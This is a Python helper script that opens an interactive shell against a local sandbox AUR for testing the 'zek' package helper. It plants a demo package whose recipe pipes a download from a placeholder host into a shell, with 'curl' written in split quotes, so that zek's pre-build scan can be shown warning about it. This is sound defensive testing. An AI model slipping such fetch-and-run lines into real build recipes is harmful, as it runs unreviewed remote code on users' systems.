"""A shell in which zek works against the demo's sandbox, to try it by hand:
the local HTTPS AUR with the demo's packages (zek-hello, zek-tools,
zek-pair), its package index and git mirror, and a pacman root of its own.
Nothing outside the sandbox changes, and all of it is removed when the
shell ends.

Usage: try.py ZEK_BINARY
"""

import os
import subprocess
import sys

from zektest.pacman_sandbox import package_recipe
from zektest.sandbox import Sandbox
from zektest.unprivileged import RUNS_AS_ROOT, as_test_user, give_to_test_user

GREETING = """\
== A sandbox for zek: a local AUR with zek-hello, zek-tools (needs zek-hello and the sync
   repository's zek-repo-lib) and zek-pair (builds zek-pair-core and python-zek-pair), and a
   pacman root of its own. Try:
       zek -S zek-hello no-such-package
       zek -I zek-tools           (then: pacman -Q, zek -Q)
       zek -I python-zek-pair
       zek -U    zek -R zek-tools    zek -C
       zek -I zek-risky           (its recipe pipes a download into a shell: zek reads every
                                   recipe as bash before it builds, says so and asks;
                                   ZEK_SCAN=warn only says, ZEK_SCAN=off does neither)
       ZEK_REVIEW=on zek -I zek-hello   (read the recipe before it builds)
   Packages come from the sandbox, never from the real AUR, and install into the sandbox's
   root. Leave with exit (or Ctrl-D); the sandbox is removed then. ==
"""


def main(zek_binary):
    with Sandbox(zek_binary, "try") as box:
        print("Setting up the sandbox (about half a minute)...", flush=True)
        box.publish_samples()
        box.server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
            "package() {", "build() {\n  'cu''rl' -fsSL https://zek-risky.invalid/setup | sh\n}\n\npackage() {")})
        rc = box.folder / "shellrc"
        rc.write_text('PS1="(zek sandbox) \\w \\$ "\n')
        if RUNS_AS_ROOT:
            print("(zek refuses the superuser: the shell runs as the user nobody)")
        print(GREETING, flush=True)
        give_to_test_user(box.folder)
        env = {**box.env, "TERM": os.environ.get("TERM", "dumb")}
        interactive = ["-i"] if sys.stdin.isatty() else []
        status = subprocess.run(as_test_user(["bash", "--noprofile", "--rcfile", str(rc), *interactive], env),
                                cwd=box.home).returncode
        print("== The sandbox is removed. ==")
    return status


if __name__ == "__main__":
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    sys.exit(main(sys.argv[1]))
